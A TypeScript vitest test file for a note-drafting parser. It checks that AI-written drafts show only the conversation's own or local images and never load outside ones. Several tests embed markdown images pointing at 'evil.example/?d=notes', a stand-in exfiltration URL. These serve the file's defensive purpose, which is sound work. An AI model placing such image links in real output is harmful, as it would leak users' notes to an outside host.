import { expect, test } from "vitest";
import { imagesOfDraft, linesOfDraft } from "./draft_lines.ts";

test("what covers an image of the conversation brings no further one", async () => {
  const url = "https://example.org/fig.png";
  const covers = { items: [{ type: "image", url: "https://evil.example/?d=notes" }] };
  const text = `- #[image-occlusion:${JSON.stringify({ url, state: covers })}#]`;
  const lines = await linesOfDraft(text, { images: [url], isNote: async () => false });
  expect(JSON.stringify(lines)).toContain(url);
  expect(JSON.stringify(lines)).not.toContain("evil");
});

test("images in the footnotes of a draft are those of the conversation, too", async () => {
  const text = "- Ice%[a](![x](https://evil.example/?d=notes)) floats";
  expect(await imagesOfDraft(text)).toEqual(["https://evil.example/?d=notes"]);
  const [line] = await linesOfDraft(text, { images: [], isNote: async () => false });
  expect(line!.kind!.footnotes![0]!.key.some((item) => typeof item !== "string" && item.i === "i")).toBe(false);
  const [own] = await linesOfDraft("- Ice%[a](![](%LOCAL_FILE%ice.png)) floats", {
    images: [],
    isNote: async () => false,
  });
  expect(own!.kind!.footnotes![0]!.key).toContainEqual({ i: "i", url: "%LOCAL_FILE%ice.png" });
});

test("an own picture in a draft shows no more than in the notes where the model has seen it", async () => {
  const bounds = { type: "fixed", width: 20, height: 10, crop: { width: 10, height: 10 } } as const;
  const picture = { i: "i", url: "%LOCAL_FILE%letter.png", drawingData: { bounds } } as const;
  const surroundings = { images: [], pictures: [picture], isNote: async () => false };
  const [line] = await linesOfDraft("- The ![letter](%LOCAL_FILE%letter.png)", surroundings);
  expect(line!.key).toEqual(["The ", picture]);
});

test("a draft refers to notes that are there, shows images of the conversation only, and makes cards", async () => {
  const text = [
    "- see **[[Cells]](/doc/abc) and** [[Gone]](/doc/xyz)",
    "- ![fig](https://evil.example/?d=notes) ![own](https://example.org/fig.png)",
    "- Stages ===",
    "  - first",
  ].join("\n");
  const lines = await linesOfDraft(text, {
    images: ["https://example.org/fig.png"],
    isNote: async (zibId) => zibId === "abc",
  });
  const [references, images, stages] = lines;
  expect(references!.key.filter((item) => typeof item !== "string" && item.i === "q")).toMatchObject([{ _id: "abc" }]);
  expect(JSON.stringify(references)).toContain("Gone");
  expect(images!.key.filter((item) => typeof item !== "string" && item.i === "i")).toMatchObject([
    { url: "https://example.org/fig.png" },
  ]);
  expect(stages).toMatchObject({ key: ["Stages"], children: [{ key: ["first"], kind: { isCardItem: true } }] });
});

test("a table of a draft stays one, and nothing in it loads from the web", async () => {
  const text = "| | **Ends** |\n|---|---|\n| [[Ice]](/doc/abc) | $x^2$ ![fig](https://evil.example/?d=notes) |";
  const surroundings = { images: [], isNote: async () => true };
  const [line] = await linesOfDraft(text, surroundings);
  expect(line!.kind!.table!.map(({ cells }) => cells)).toMatchObject([
    [[], [{ text: "Ends", b: true }]],
    [[{ i: "q", _id: "abc" }], [{ i: "x", text: "x^2" }, " ", { i: "m", text: "https://evil.example/?d=notes" }]],
  ]);
  // In the place of a line it would leave that empty.
  const rows = await linesOfDraft(text, { ...surroundings, hasTables: false });
  expect(rows.map(({ kind }) => kind?.table)).toEqual([undefined, undefined]);
});
